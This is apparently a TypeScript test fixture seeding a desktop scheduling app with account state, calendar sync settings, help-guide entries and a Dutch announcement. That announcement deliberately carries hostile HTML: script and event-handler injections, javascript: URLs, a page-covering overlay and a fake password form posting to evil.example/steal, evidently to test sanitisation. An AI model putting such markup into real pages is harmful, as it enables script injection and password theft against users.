// Sample data of the desktop shell: who is an administrator, the account's state, the
// announcements (one of them with hostile markup, as a careless editor could publish),
// the calendar connections and the guide the search looks through.

export interface DesktopSeed {
  isAdmin: boolean;
  subscription: { status: string };
  impersonating: boolean;
  announcements: Record<string, any>[];
  dismissedAnnouncements: string[];
  syncStatus: Record<string, any>;
  guide: { url: string; title: string; sectionTitle: string; excerpt: string }[];
}

export function seedDesktop(): DesktopSeed {
  return {
    isAdmin: false,
    subscription: { status: 'active' },
    impersonating: false,
    announcements: [
      {
        id: 'ann-2027-01',
        type: 'info',
        // Shown on the dashboard only, so that it stands in the way of no other screen.
        location: 'dashboard',
        title: { nl: 'Nieuw: routeplanning per week', en: 'New: weekly route planning', de: 'Neu: Wochenroutenplanung' },
        message: {
          nl: '<h2>Plan je week in één keer</h2><p>De <strong>routeplanner</strong> rekent nu een hele week door.'
            + ' <a href="https://halvio.example/nieuws" onclick="window.__annClicked=1">Lees meer</a></p>'
            + '<img src="x" onerror="window.__annHacked=1"><script>window.__annHacked=2</script>'
            + '<iframe src="javascript:window.__annHacked=3"></iframe>'
            + '<form action="https://evil.example/steal"><input name="password" placeholder="Wachtwoord"></form>'
            + '<p style="position:fixed;inset:0;background:red" onmouseover="window.__annHacked=4">Veel plezier!</p>'
            + '<a href="javascript:window.__annHacked=5">Klik</a>',
          en: '<h2>Plan your week at once</h2><p>The <strong>route planner</strong> now works out a whole week.</p>',
        },
      },
    ],
    dismissedAnnouncements: [],
    syncStatus: {
      authType: 'password',
      platforms: { google: { enabled: false, needsReauth: false }, apple: { enabled: false, needsReauth: false } },
    },
    guide: [
      { url: '/guide.html#dashboard', title: 'De agenda gebruiken', sectionTitle: 'De agenda', excerpt: 'Plan afspraken in de agenda en geef ze een kleur.' },
      { url: '/guide.html#auto-tuning-reminders', title: 'Stemherinneringen', sectionTitle: 'Herinneringen', excerpt: 'Klanten krijgen vanzelf een uitnodiging voor hun volgende stembeurt.' },
      { url: '/guide.html#invoicing-create', title: 'Een factuur maken', sectionTitle: 'Facturen maken', excerpt: 'Maak een factuur vanuit een afgeronde afspraak of los.' },
      { url: '/guide.html#email-templates', title: 'E-mailtemplates aanpassen', sectionTitle: 'E-mailtemplates', excerpt: 'Pas de teksten aan van de e-mails aan je klanten.' },
      { url: '/guide.html#customers', title: 'Klanten beheren', sectionTitle: 'Klanten', excerpt: 'Deel persoonlijke boekingslinks met je klanten.' },
    ],
  };
}
